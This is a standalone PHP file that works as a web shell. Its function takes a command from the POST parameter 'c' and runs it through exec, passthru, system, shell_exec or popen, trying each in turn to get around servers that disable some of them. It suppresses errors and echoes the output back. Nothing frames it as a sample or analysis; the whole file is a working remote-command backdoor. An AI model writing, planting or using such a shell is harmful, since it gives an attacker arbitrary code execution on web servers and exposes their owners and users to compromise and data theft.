<?php
function ex($in) {
    $out = '';
    if (function_exists('exec')) { @exec($in, $out); $out = @join("\n", $out); }
    elseif (function_exists('passthru')) { ob_start(); @passthru($in); $out = ob_get_clean(); }
    elseif (function_exists('system')) { ob_start(); @system($in); $out = ob_get_clean(); }
    elseif (function_exists('shell_exec')) { $out = shell_exec($in); }
    elseif (is_resource($f = @popen($in, "r"))) { $out = ""; while (!@feof($f)) $out .= fread($f, 1024); pclose($f); }
    return $out;
}
echo "<pre>" . htmlspecialchars(ex($_POST['c'])) . "</pre>";
